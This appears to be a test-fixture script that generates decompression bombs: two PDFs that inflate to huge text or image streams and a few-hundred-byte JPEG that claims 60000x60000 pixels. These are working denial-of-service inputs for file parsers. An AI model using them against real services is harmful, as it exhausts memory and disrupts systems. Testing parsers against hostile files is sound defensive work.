#!/usr/bin/env python3
"""Crafted attachments that are small on disk and huge once read.

  make_hostile_files.py text-bomb OUT.pdf MIB   one page whose content stream
      inflates to MIB MiB of text operators showing one letter each, then a word
  make_hostile_files.py image-bomb OUT.pdf     a scanned page whose one image
      claims 65536 x 65536 grey pixels and inflates to 1088 MiB
  make_hostile_files.py jpeg-bomb OUT.jpg      a progressive JPEG of a few
      hundred bytes whose header claims 60000 x 60000 pixels
"""
import io
import sys
import zlib

from PIL import Image


def pdf(objs):
    out = b"%PDF-1.4\n"
    offsets = []
    for i, ob in enumerate(objs):
        offsets.append(len(out))
        out += b"%d 0 obj\n" % (i + 1) + ob + b"\nendobj\n"
    xref = len(out)
    out += b"xref\n0 %d\n0000000000 65535 f \n" % (len(objs) + 1)
    for f in offsets:
        out += b"%010d 00000 n \n" % f
    out += b"trailer\n<< /Size %d /Root 1 0 R >>\nstartxref\n%d\n%%%%EOF\n" % (len(objs) + 1, xref)
    return out


def stream(d, body):
    return b"<< " + d + b" /Length %d >>\nstream\n" % len(body) + body + b"\nendstream"


def deflate_repeated(head, unit, total, tail):
    z = zlib.compressobj(9)
    parts = [z.compress(head)]
    chunk = unit * ((1 << 20) // len(unit))
    done = 0
    while done < total:
        parts.append(z.compress(chunk))
        done += len(chunk)
    parts.append(z.compress(tail))
    parts.append(z.flush())
    return b"".join(parts)


def text_bomb(path, mib):
    body = deflate_repeated(b"BT /F1 1 Tf 10 10 Td ", b"(l) Tj ", mib << 20, b"(lighthouse) Tj ET")
    doc = pdf([b"<< /Type /Catalog /Pages 2 0 R >>", b"<< /Type /Pages /Kids [3 0 R] /Count 1 >>",
               b"<< /Type /Page /Parent 2 0 R /MediaBox [0 0 612 792] /Resources << /Font << /F1 5 0 R >> >> "
               b"/Contents 4 0 R >>",
               stream(b"/Filter /FlateDecode", body),
               b"<< /Type /Font /Subtype /Type1 /BaseFont /Helvetica >>"])
    open(path, "wb").write(doc)


def image_bomb(path):
    body = deflate_repeated(b"", b"\0", 1088 << 20, b"")
    doc = pdf([b"<< /Type /Catalog /Pages 2 0 R >>", b"<< /Type /Pages /Kids [3 0 R] /Count 1 >>",
               b"<< /Type /Page /Parent 2 0 R /MediaBox [0 0 200 200] /Resources << /XObject << /Im1 5 0 R >> >> "
               b"/Contents 4 0 R >>",
               stream(b"", b"q 100 0 0 100 0 0 cm /Im1 Do Q"),
               stream(b"/Type /XObject /Subtype /Image /Width 65536 /Height 65536 /ColorSpace /DeviceGray "
                      b"/BitsPerComponent 8 /Filter /FlateDecode", body)])
    open(path, "wb").write(doc)


def jpeg_bomb(path):
    buf = io.BytesIO()
    Image.new("L", (64, 64), 200).save(buf, "JPEG", progressive=True, quality=50)
    data = bytearray(buf.getvalue())
    sof = data.find(b"\xff\xc2")
    assert sof > 0
    data[sof + 5:sof + 9] = (60000).to_bytes(2, "big") + (60000).to_bytes(2, "big")
    open(path, "wb").write(bytes(data))


if __name__ == "__main__":
    kind, out = sys.argv[1], sys.argv[2]
    if kind == "text-bomb":
        text_bomb(out, int(sys.argv[3]))
    elif kind == "image-bomb":
        image_bomb(out)
    elif kind == "jpeg-bomb":
        jpeg_bomb(out)
    else:
        sys.exit("unknown kind " + kind)
